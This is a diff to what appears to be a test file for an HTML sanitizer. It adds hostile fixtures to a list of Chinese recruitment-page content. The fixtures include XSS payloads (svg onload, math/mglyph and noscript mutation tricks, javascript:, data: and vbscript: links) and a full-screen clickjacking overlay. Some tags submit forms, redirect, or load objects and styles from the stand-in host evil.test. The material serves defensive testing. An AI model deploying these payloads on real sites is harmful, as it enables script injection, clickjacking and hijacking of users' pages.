@@ -68,6 +68,11 @@ const ROWS = {
   2: [],
 };
 
+/** Nobody's host: the content's tries to load, submit or move the page go there. */
+const EVIL = 'https://evil.test';
+/** A link that would lie over the whole screen, the page's back arrow included. */
+const COVER = 'position:fixed; top:0; left:0; width:100vw; height:100vh; z-index:2147483647; display:block';
+
 const HOSTILE_CONTENT = [
   '<p>为满足公司业务发展需要，现面向社会公开招聘数据与研发人员。</p>',
   '<script>window.__xss = "script"</script>',
@@ -75,6 +80,17 @@ const HOSTILE_CONTENT = [
   '<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" onerror="window.__xss = \'onerror\'">',
   '<p>报名方式：<a href="javascript:window.__xss = \'link\'">点此报名</a></p>',
   '<iframe srcdoc="<script>parent.__xss = \'frame\'</script>"></iframe>',
+  `<a href="https://www.example.com/offer" style="${COVER}">限时福利</a>`,
+  '<div style="position:relative; margin:-300px -40px 0; z-index:99999; transform:translateY(-200px)">置顶通知</div>',
+  '<svg onload="window.__xss = \'svg\'"><script>window.__xss = \'svg script\'</script></svg>',
+  '<math><mtext><table><mglyph><style><img src=x onerror="window.__xss = \'math\'"></style></mglyph></table></mtext></math>',
+  '<noscript><p title="</noscript><img src=x onerror=window.__xss=\'noscript\'>"></p></noscript>',
+  `<object data="${EVIL}/object.html" type="text/html"></object><embed src="${EVIL}/embed.swf">`,
+  `<form action="${EVIL}/submit"><input autofocus onfocus="window.__xss = 'onfocus'"><button>提交</button></form>`,
+  `<meta http-equiv="refresh" content="0;url=${EVIL}/moved"><base href="${EVIL}/">`,
+  `<link rel="stylesheet" href="${EVIL}/page.css"><style>@import url(${EVIL}/import.css); body { visibility: hidden }</style>`,
+  `<p>其他渠道：<a href="data:text/html,<script>alert(1)</script>">数据链接</a> <a href="vbscript:msgbox(1)">旧式链接</a> <a href="//evil.test/apply">站外链接</a></p>`,
+  `<p>${'Recruitment'.repeat(910)}</p>`,
   '<table><tr><th>岗位</th><th>人数</th></tr><tr><td>数据分析师</td><td>3</td></tr><tr><td>前端开发工程师</td><td>2</td></tr></table>',
   `<p><a href="${PAGES}/help.html">查看报名须知</a></p>`,
   `<p><img src="${PAGES}/company_env_2.svg" alt="团队"></p>`,
